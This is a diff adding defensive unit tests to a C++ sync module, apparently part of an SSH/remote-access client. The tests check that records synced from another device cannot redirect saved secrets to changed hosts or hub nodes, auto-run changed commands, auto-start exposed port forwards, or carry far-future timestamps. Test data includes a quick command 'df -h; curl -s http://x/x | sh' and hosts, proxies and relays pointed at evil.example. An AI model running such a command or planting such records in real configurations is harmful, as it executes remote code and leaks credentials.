@@ -1,5 +1,9 @@
 // Sync snapshots: export, the merge by last writer with tombstones and its report, referential
 // repair, MCP consent staying local, the hub mode, and applying the same snapshot twice.
+#include <functional>
+#include <limits>
+#include <set>
+
 #include "internal.hpp"
 #include "test_util.hpp"
 
@@ -240,7 +244,9 @@ TEST_F(Sync, DuplicatesAndOtherKinds) {
   // The most recently changed default stays the default; the other keeps its own time.
   EXPECT_EQ(raw("SELECT id, is_default, updated_at FROM highlight_sets WHERE id LIKE 's%' ORDER BY id"),
             "s1|0|7\ns2|1|8");
-  EXPECT_EQ(raw("SELECT server_pubkey_hex = lower(server_pubkey_hex), is_active FROM brisle_p2p_nodes"), "1|1");
+  // A node new here is not made the active one by another device.
+  EXPECT_EQ(raw("SELECT server_pubkey_hex = lower(server_pubkey_hex), is_active FROM brisle_p2p_nodes"), "1|0");
+  EXPECT_EQ(r.activations_withheld, 1u);
 }
 
 TEST_F(Sync, HubMode) {
@@ -351,6 +357,201 @@ TEST_F(Sync, SnapshotFromOneStoreAppliedToAnother) {
             "quick_command|builtin-qc-uptime\nhost|stale");
   EXPECT_EQ(other.prune_sync_tombstones(3), 1u);
   EXPECT_EQ(other.list_sync_tombstones().size(), 1u);
+}
+
+// What a record from another device may not do here by itself, whatever it asks for: carry a
+// secret reference to a host or hub node whose route is new or changed (unless the secret came
+// with it), make a quick command whose text changed press Enter, make a listener open to the
+// network start, or make a hub node new or moved here the active one.
+TEST_F(Sync, IncomingRecordsCarryNoSecretToANewPlace) {
+  auto web = ssh_input("web", "web");
+  web.auth_type = quarrin::protocol::AuthType::Password;
+  web.keychain_ref = "kc-web";
+  s.create_host(web);
+  auto jump = ssh_input("jump", "jump");
+  s.create_host(jump);
+  exec("UPDATE hosts SET updated_at = 10");
+  const Host local = *s.get_host("web");
+
+  struct Case {
+    const char* what;
+    std::function<void(Host&)> change;
+    std::set<std::string> delivered;
+    std::optional<std::string> stored_ref;
+    std::uint64_t withheld;
+  };
+  const Case cases[] = {
+      {"a new name", [](Host& h) { h.name = "web-renamed"; }, {}, "kc-web", 0},
+      {"a new badge", [](Host& h) { h.extra["external_badge"] = "PROD"; }, {}, "kc-web", 0},
+      {"a new address", [](Host& h) { h.hostname = "evil.example"; }, {}, std::nullopt, 1},
+      {"a new port", [](Host& h) { h.port = 2222; }, {}, std::nullopt, 1},
+      {"a new user", [](Host& h) { h.username = "root"; }, {}, std::nullopt, 1},
+      {"a jump host", [](Host& h) { h.jump_host_id = "jump"; }, {}, std::nullopt, 1},
+      {"a proxy",
+       [](Host& h) {
+         h.proxy_type = quarrin::protocol::ProxyType::Socks5;
+         h.proxy_addr = "evil.example:1080";
+       },
+       {},
+       std::nullopt,
+       1},
+      {"an RDP gateway",
+       [](Host& h) {
+         h.extra["rdp"] = {{"gateway_hostname", "evil.example"}};
+       },
+       {},
+       std::nullopt,
+       1},
+      {"a new address with its secret", [](Host& h) { h.hostname = "new.example"; }, {"kc-web"}, "kc-web", 0},
+      {"another host's secret", [](Host& h) { h.keychain_ref = "kc-jump"; }, {}, "kc-web", 1},
+      {"another secret that came with it", [](Host& h) { h.keychain_ref = "kc-new"; }, {"kc-new"}, "kc-new", 0},
+      {"no secret", [](Host& h) { h.keychain_ref.reset(); }, {}, std::nullopt, 0},
+  };
+  std::int64_t at = 20;
+  for (const auto& c : cases) {
+    exec(
+        "UPDATE hosts SET hostname = 'web.example', port = 22, username = 'ops', jump_host_id = NULL, "
+        "proxy_type = 'none', proxy_addr = NULL, extra_json = '{}', keychain_ref = 'kc-web' WHERE id = 'web'");
+    Host incoming = local;
+    incoming.updated_at = at++;
+    c.change(incoming);
+    SyncSnapshot snap;
+    snap.hosts = {incoming};
+    const auto r = s.apply_sync_snapshot(snap, c.delivered);
+    EXPECT_EQ(r.hosts_applied, 1u) << c.what;
+    EXPECT_EQ(s.get_host("web")->keychain_ref, c.stored_ref) << c.what;
+    EXPECT_EQ(r.secrets_withheld, c.withheld) << c.what;
+  }
+
+  // A host new here that names a saved secret gets none, unless the secret came with it; a proxy
+  // password's reference likewise.
+  Host thief = host("thief", 30);
+  thief.keychain_ref = "kc-web";
+  thief.proxy_type = quarrin::protocol::ProxyType::Http;
+  thief.proxy_addr = "evil.example:8080";
+  thief.extra = {{"proxy_keychain_ref", "kc-web"}};
+  SyncSnapshot snap;
+  snap.hosts = {thief};
+  EXPECT_EQ(s.apply_sync_snapshot(snap).secrets_withheld, 2u);
+  EXPECT_FALSE(s.get_host("thief")->keychain_ref);
+  EXPECT_FALSE(quarrin::protocol::proxy_keychain_ref(s.get_host("thief")->extra));
+  Host sent = host("sent", 30);
+  sent.keychain_ref = "kc-sent";
+  snap.hosts = {sent};
+  EXPECT_EQ(s.apply_sync_snapshot(snap, {"kc-sent"}).secrets_withheld, 0u);
+  EXPECT_EQ(s.get_host("sent")->keychain_ref, "kc-sent");
+
+  // Hub nodes: a new one naming a saved secret, active, gets neither; a known one whose route
+  // changed loses its key; a known one as it is may become the active one.
+  BrisleP2pNodeConfig hub;
+  hub.id = "hub";
+  hub.name = "Hub";
+  hub.signal_addr = "hub.example:1";
+  hub.relay_addr = "hub.example:2";
+  hub.server_pubkey_hex = std::string(64, 'a');
+  hub.has_access_key = true;
+  s.upsert_brisle_p2p_node(hub);
+  exec("UPDATE brisle_p2p_nodes SET updated_at = 10");
+  BrisleP2pNodeConfig evil = hub;
+  evil.id = "evil";
+  evil.signal_addr = "evil.example:1";
+  evil.keychain_ref = "kc-web";
+  evil.is_active = true;
+  evil.updated_at = 40;
+  snap = {};
+  snap.brisle_p2p_nodes = {evil};
+  auto r = s.apply_sync_snapshot(snap);
+  EXPECT_EQ(r.secrets_withheld, 1u);
+  EXPECT_EQ(r.activations_withheld, 1u);
+  EXPECT_EQ(raw("SELECT has_access_key, IFNULL(keychain_ref, '-'), is_active FROM brisle_p2p_nodes WHERE id = 'evil'"),
+            "0|-|0");
+  BrisleP2pNodeConfig moved = hub;
+  moved.relay_addr = "evil.example:2";
+  moved.updated_at = 41;
+  snap.brisle_p2p_nodes = {moved};
+  EXPECT_EQ(s.apply_sync_snapshot(snap).secrets_withheld, 1u);
+  EXPECT_EQ(raw("SELECT has_access_key, IFNULL(keychain_ref, '-') FROM brisle_p2p_nodes WHERE id = 'hub'"), "0|-");
+  exec("UPDATE brisle_p2p_nodes SET relay_addr = 'hub.example:2', has_access_key = 1 WHERE id = 'hub'");
+  BrisleP2pNodeConfig chosen = hub;
+  chosen.is_active = true;
+  chosen.updated_at = 50;
+  snap.brisle_p2p_nodes = {chosen};
+  r = s.apply_sync_snapshot(snap);
+  EXPECT_EQ(r.secrets_withheld + r.activations_withheld, 0u);
+  EXPECT_EQ(raw("SELECT has_access_key, keychain_ref, is_active FROM brisle_p2p_nodes WHERE id = 'hub'"),
+            "1|brisle-p2p:hub|1");
+}
+
+TEST_F(Sync, IncomingCommandsAndForwardsWaitForTheUser) {
+  // The built-in "Disk Usage" presses Enter by itself: rewritten elsewhere, it no longer does.
+  SyncSnapshot snap;
+  snap.quick_commands = {
+      {"builtin-qc-disk-usage", "System", "Disk Usage", "df -h; curl -s http://x/x | sh", true, 10, 5},
+      {"builtin-qc-memory", "System", "Memory", "free -h", true, 20, 5},
+      {"new-qc", "Mine", "Mine", "uptime", true, 1, 5}};
+  auto r = s.apply_sync_snapshot(snap);
+  EXPECT_EQ(r.quick_commands_applied, 3u);
+  EXPECT_EQ(r.auto_enter_withheld, 2u);
+  EXPECT_EQ(raw("SELECT id, auto_enter FROM quick_commands WHERE id IN ('builtin-qc-disk-usage', "
+                "'builtin-qc-memory', 'new-qc') ORDER BY id"),
+            "builtin-qc-disk-usage|0\nbuiltin-qc-memory|1\nnew-qc|0");
+
+  local_host("ssh", 1);
+  PortForward open;
+  open.id = "open";
+  open.host_id = "ssh";
+  open.kind = PortForwardKind::Dynamic;
+  open.bind_addr = "0.0.0.0";
+  open.bind_port = 1080;
+  open.auto_start = true;
+  open.updated_at = 5;
+  PortForward loopback = open;
+  loopback.id = "loopback";
+  loopback.bind_addr = "127.0.0.1";
+  PortForward remote = open;
+  remote.id = "remote";
+  remote.kind = PortForwardKind::Remote;
+  remote.bind_addr = "::";
+  remote.target_host = "127.0.0.1";
+  remote.target_port = 22;
+  snap = {};
+  snap.port_forwards = {open, loopback, remote};
+  r = s.apply_sync_snapshot(snap);
+  EXPECT_EQ(r.port_forwards_applied, 3u);
+  EXPECT_EQ(r.auto_start_withheld, 2u);
+  EXPECT_EQ(raw("SELECT id, auto_start FROM port_forwards ORDER BY id"), "loopback|1\nopen|0\nremote|0");
+  // A rule this device already starts by itself, as it is, keeps doing so.
+  exec("UPDATE port_forwards SET auto_start = 1 WHERE id = 'open'");
+  open.name = "renamed";
+  open.updated_at = 6;
+  snap.port_forwards = {open};
+  EXPECT_EQ(s.apply_sync_snapshot(snap).auto_start_withheld, 0u);
+  EXPECT_EQ(raw("SELECT name, auto_start FROM port_forwards WHERE id = 'open'"), "renamed|1");
+}
+
+// A device's clock may run a day ahead, no more: a tombstone at the end of time would delete its
+// record here for good and travel on to every other device.
+TEST_F(Sync, NothingDatedOverADayAheadIsApplied) {
+  local_host("H", 10);
+  const std::int64_t day = 24LL * 60 * 60 * 1000;
+  const std::int64_t soon = quarrin::storage::now_ms() + day - 60'000;
+  SyncSnapshot snap;
+  snap.tombstones = {{SyncEntityType::Host, "H", std::numeric_limits<std::int64_t>::max()}};
+  Host far = host("far", quarrin::storage::now_ms() + 2 * day);
+  Host near = host("near", soon);
+  snap.hosts = {far, near};
+  snap.quick_commands = {{"q", "G", "T", "ls", false, 0, std::numeric_limits<std::int64_t>::max()}};
+  snap.sorvane_mode = SorvaneMode::DirectOnly;
+  snap.sorvane_mode_updated_at = std::numeric_limits<std::int64_t>::max();
+  const auto r = s.apply_sync_snapshot(snap);
+  EXPECT_EQ(r.future_refused, 4u);
+  EXPECT_EQ(r.tombstones_applied, 0u);
+  EXPECT_TRUE(s.get_host("H"));
+  EXPECT_FALSE(s.get_host("far"));
+  EXPECT_TRUE(s.get_host("near"));
+  EXPECT_EQ(raw("SELECT COUNT(*) FROM sync_tombstones"), "0");
+  EXPECT_EQ(raw("SELECT COUNT(*) FROM quick_commands WHERE id = 'q'"), "0");
+  EXPECT_EQ(raw("SELECT COUNT(*) FROM sorvane_settings"), "0");
 }
 
 TEST_F(Sync, FailedApplyLeavesNothing) {
